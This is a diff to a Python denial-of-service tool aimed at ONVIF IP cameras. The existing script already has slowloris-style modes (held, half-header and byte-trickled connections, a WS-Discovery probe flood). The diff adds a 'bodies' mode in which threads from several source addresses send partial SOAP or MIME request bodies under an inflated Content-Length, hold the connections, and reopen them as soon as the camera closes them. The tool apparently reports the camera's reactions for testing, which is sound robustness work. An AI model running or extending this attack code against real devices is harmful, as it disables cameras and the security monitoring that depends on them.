@@ -5,7 +5,9 @@ takes it; trickle: one request sent one byte every ARG seconds; hold: ARG connec
 and left idle; half: ARG connections from each SOURCE that send half a request header and
 are opened again when the camera closes them; slow: from each SOURCE one authenticated
 GetProfiles (ATTACK_USER, ATTACK_PASSWORD) sent over ARG seconds, again and again. SOURCE may
-be a comma-separated list of addresses; probes: ARG WS-Discovery Probes sent to the camera's
+be a comma-separated list of addresses; bodies: from each SOURCE N connections (ARG
+"N:DECLARED:SENT:TYPE", TYPE soap or mime) that declare a GetSystemDateAndTime body of DECLARED
+bytes, send SENT bytes of it and hold, opened again when the camera closes them; probes: ARG WS-Discovery Probes sent to the camera's
 UDP port 3702 over 5 s, spread over the SOURCE addresses, the answers counted. Prints "ready" once the attack is under way, then,
 when it has ended (attrs, trickle) or when standard input closes (hold, half, slow), one JSON
 line with what the camera did."""
@@ -211,7 +213,7 @@ elif mode == "probes":
         time.sleep(0.05)
     print(json.dumps({"sent": total, "seconds": sent_for, "answers": answers, "bytes": answer_bytes,
                       "largest": largest}), flush=True)
-elif mode in ("half", "slow"):
+elif mode in ("half", "slow", "bodies"):
     stop = threading.Event()
     counts = {"opened": 0, "closed": 0, "answered": 0, "statuses": {}}
     lock = threading.Lock()
@@ -250,6 +252,31 @@ elif mode in ("half", "slow"):
                 count("closed")
             s.close()
 
+    def bodies(src):
+        # A header and most of a body, then nothing: opened again as soon as the camera lets it go.
+        n, declared, sent, kind = arg.split(":")
+        ctype = ("multipart/related; boundary=\"b\"; type=\"application/xop+xml\"" if kind == "mime"
+                 else "application/soap+xml")
+        head = ("POST /onvif/device_service HTTP/1.1\r\nHost: %s\r\nContent-Type: %s\r\nContent-Length: %s\r\n\r\n"
+                % (camera, ctype, declared)).encode()
+        part = envelope("")
+        part = (part[:part.index(b"</s:Body>")] + b"<!-- ") .ljust(int(sent), b"x")[:int(sent)]
+        while not stop.is_set():
+            s = opened(src)
+            if s is None:
+                continue
+            try:
+                s.sendall(head + part)
+                while not stop.is_set():
+                    r, _, _ = select.select([s], [], [], 0.2)
+                    if r:
+                        line = first_line(s, 1)
+                        count("closed", line.split(" ", 2)[1] if line.count(" ") else None)
+                        break
+            except OSError:
+                count("closed")
+            s.close()
+
     def slow(src):
         # A legal request, a byte at a time over ARG seconds; the answer read, then the next.
         while not stop.is_set():
@@ -271,8 +298,9 @@ elif mode in ("half", "slow"):
                 count("closed")
             s.close()
 
-    per = int(arg) if mode == "half" else 1
-    threads = [threading.Thread(target=half if mode == "half" else slow, args=(src,), daemon=True)
+    per = int(arg) if mode == "half" else int(arg.split(":")[0]) if mode == "bodies" else 1
+    target = {"half": half, "slow": slow, "bodies": bodies}[mode]
+    threads = [threading.Thread(target=target, args=(src,), daemon=True)
                for src in SOURCES for _ in range(per)]
     for t in threads:
         t.start()
